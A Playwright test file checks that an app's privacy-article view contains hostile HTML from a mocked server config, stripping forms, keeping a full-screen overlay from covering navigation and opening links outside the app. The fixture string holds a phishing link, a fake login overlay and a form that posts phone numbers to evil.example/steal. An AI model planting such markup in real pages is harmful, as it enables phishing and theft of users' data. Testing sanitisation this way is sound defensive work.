/*
 * Feeds the privacy article HTML that tries to break out of its box and checks what the app makes
 * of it. The markup comes in through a mocked answer seeded at login; the test then opens the
 * article through the settings and probes form, overlay and link in turn.
 */
import { expect, test } from '@playwright/test'
import { expectRoute, loginAs, topPage } from './support'

const hostile =
  '<p>隐私政策正文</p>' +
  '<p><a href="https://evil.example/phish" target="_top">点此领取奖励</a></p>' +
  '<div style="position:fixed;top:0;left:0;right:0;bottom:0;z-index:99999;background-color:#fff">假登录页</div>' +
  '<form action="https://evil.example/steal" method="post"><input name="phone" placeholder="手机号"><button>提交</button></form>'

test('should keep hostile article HTML inside its box and open its links outside the app', async ({ page, context }) => {
  // Set on the context because the link opens a new page, which a route on this page would not
  // cover.
  await context.route('https://evil.example/**', (route) => route.fulfill({ contentType: 'text/html', body: '<p>outside</p>' }))
  await loginAs(page, '13800000001', {
    '__mock:answers': [{ method: 'GET', path: '/api/appConfig', body: { code: 200, message: 'ok', data: { privacy: hostile } } }],
  })
  await topPage(page).locator('[data-bar="4"]').click()
  await topPage(page).locator('[data-key="toSetting"]').click()
  await expectRoute(page, '/sub_user/setting')
  await topPage(page).getByText('隐私政策', { exact: true }).click()
  await expectRoute(page, '/sub_user/privacyAgreement')

  const article = topPage(page).locator('.rich-text')
  await expect(article).toContainText('隐私政策正文')
  await expect(article.locator('form, input, button')).toHaveCount(0)

  // the overlay stays in the flow of the text: the back control is still what a tap there finds
  const back = page.locator('section.kit-page:visible .kit-titlebar__back')
  const spot = (await back.boundingBox())!
  // Asks which element lies topmost at the centre of the back control. Were the overlay on top,
  // closest would give null and hit would be false.
  const hit = await page.evaluate(
    ([x, y]) => document.elementFromPoint(x, y)?.closest('.kit-titlebar') !== null,
    [spot.x + spot.width / 2, spot.y + spot.height / 2],
  )
  expect(hit).toBe(true)

  const address = page.url()
  const opened = context.waitForEvent('page')
  await article.getByText('点此领取奖励', { exact: true }).click()
  const outside = await opened
  await outside.waitForURL(/evil\.example\/phish/)
  await outside.close()
  // The app's own page must not have followed the link.
  expect(page.url()).toBe(address)
  await expectRoute(page, '/sub_user/privacyAgreement')
  await back.click()
  await expectRoute(page, '/sub_user/setting')
})
